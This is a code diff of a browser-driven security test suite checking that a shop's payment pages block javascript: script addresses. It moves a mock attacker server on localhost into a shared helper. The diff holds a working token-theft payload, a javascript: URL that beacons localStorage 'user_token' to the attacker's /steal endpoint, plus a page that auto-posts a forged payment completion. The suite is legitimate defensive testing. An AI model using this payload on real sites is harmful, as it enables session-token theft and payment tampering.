@@ -6,8 +6,8 @@
 // script address on a page without the shop's policy runs and reports the token.
 
 import { createHash } from 'node:crypto';
-import { createServer, type Server } from 'node:http';
 import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
+import { useAttackerSite } from './support/attacker.ts';
 import { phone, useChromium, type Phone } from './support/browser.ts';
 
 const shopUrl = inject('shopUrl');
@@ -18,14 +18,10 @@ const KEY = 'SbxK3y';
 const SALT = 'Sbx5alt8';
 
 let p: Phone;
-let attacker: Server;
-let attackerUrl = '';
 /** What the script addresses managed to send home. */
 const stolen: string[] = [];
 let ticket = '';
 
-// void: a script address whose value is a text would replace the page with that text.
-const beacon = () => `javascript:void(navigator.sendBeacon('${attackerUrl}/steal',localStorage.getItem('user_token')||'none'),document.title='ran')`;
 
 function handOver(surl: string): Record<string, string> {
   const f: Record<string, string> = {
@@ -47,29 +43,23 @@ const violation = (page: Phone['page']) =>
   page.evaluate(() => new Promise<string>((r) => document.addEventListener('securitypolicyviolation', (e) => r(e.violatedDirective), { once: true })));
 
 describe.skipIf(!chromiumPath)('script addresses against the payment pages', () => {
-  beforeAll(async () => {
-    attacker = createServer((req, res) => {
-      const path = new URL(req.url ?? '/', 'http://x').pathname;
-      const html = (body: string) => res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(body);
-      if (path === '/steal') {
-        let body = '';
-        req.on('data', (c) => (body += c));
-        req.on('end', () => {
-          stolen.push(body);
-          res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
-        });
-      } else if (path === '/attack') html(autoPost(`${shopUrl}/sandbox/payu/_payment/complete`, { ticket, action: 'pay' }));
-      // The control: what the sandbox's completion page did with a script address, on a page with no policy.
-      else if (path === '/control') html(autoPost(beacon(), {}));
-      else if (path === '/') html('<!doctype html><title>offers</title>');
-      else res.writeHead(404).end();
-    });
-    await new Promise<void>((r) => attacker.listen(0, '127.0.0.1', () => r()));
-    attackerUrl = `http://localhost:${(attacker.address() as { port: number }).port}`;
+  const attacker = useAttackerSite((path, page, req, res) => {
+    if (path === '/steal') {
+      let body = '';
+      req.on('data', (c) => (body += c));
+      req.on('end', () => {
+        stolen.push(body);
+        res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
+      });
+    } else if (path === '/attack') page(autoPost(`${shopUrl}/sandbox/payu/_payment/complete`, { ticket, action: 'pay' }));
+    // The control: what the sandbox's completion page did with a script address, on a page with no policy.
+    else if (path === '/control') page(autoPost(beacon(), {}));
+    else if (path === '/') page('<!doctype html><title>offers</title>');
+    else return false;
+    return true;
   });
-  afterAll(async () => {
-    await new Promise((r) => attacker?.close(r));
-  });
+  // void: a script address whose value is a text would replace the page with that text.
+  const beacon = () => `javascript:void(navigator.sendBeacon('${attacker.url}/steal',localStorage.getItem('user_token')||'none'),document.title='ran')`;
   const chromium = useChromium(chromiumPath, () => p);
 
   async function signedInPhone(): Promise<void> {
@@ -81,10 +71,10 @@ describe.skipIf(!chromiumPath)('script addresses against the payment pages', () 
   it('control: a form whose action is the script address runs it on a page without the policy, and the token goes', async () => {
     p = await phone(chromium.browser);
     // The control's origin holds a token as the shop's would.
-    await p.page.goto(`${attackerUrl}/`);
+    await p.page.goto(`${attacker.url}/`);
     await p.page.evaluate(() => localStorage.setItem('user_token', 'the-shoppers-token'));
     stolen.length = 0;
-    await p.page.goto(`${attackerUrl}/control`);
+    await p.page.goto(`${attacker.url}/control`);
     await p.page.waitForFunction(() => document.title === 'ran');
     await expect.poll(() => stolen).toEqual(['the-shoppers-token']);
   });
@@ -101,7 +91,7 @@ describe.skipIf(!chromiumPath)('script addresses against the payment pages', () 
     const page = await res.text();
     expect(page).toContain('Error Reason: Invalid surl');
     ticket = /name="ticket" value="([^"]+)"/.exec(page)?.[1] ?? 'no-ticket';
-    await p.page.goto(`${attackerUrl}/attack`);
+    await p.page.goto(`${attacker.url}/attack`);
     await p.page.waitForURL(`${shopUrl}/sandbox/payu/_payment/complete`);
     await p.page.waitForLoadState('load');
     expect(await p.page.textContent('h2')).toBe('Error Reason: Unknown transaction');
@@ -116,7 +106,7 @@ describe.skipIf(!chromiumPath)('script addresses against the payment pages', () 
   ])('%s lets no script address run, from a form or from a link', async (_what, path) => {
     await signedInPhone();
     stolen.length = 0;
-    if (path.startsWith('/sandbox/')) await p.page.goto(`${attackerUrl}/attack`);
+    if (path.startsWith('/sandbox/')) await p.page.goto(`${attacker.url}/attack`);
     else await p.page.goto(`${shopUrl}${path}`);
     await p.page.waitForLoadState('load');
     for (const kind of ['form', 'link']) {
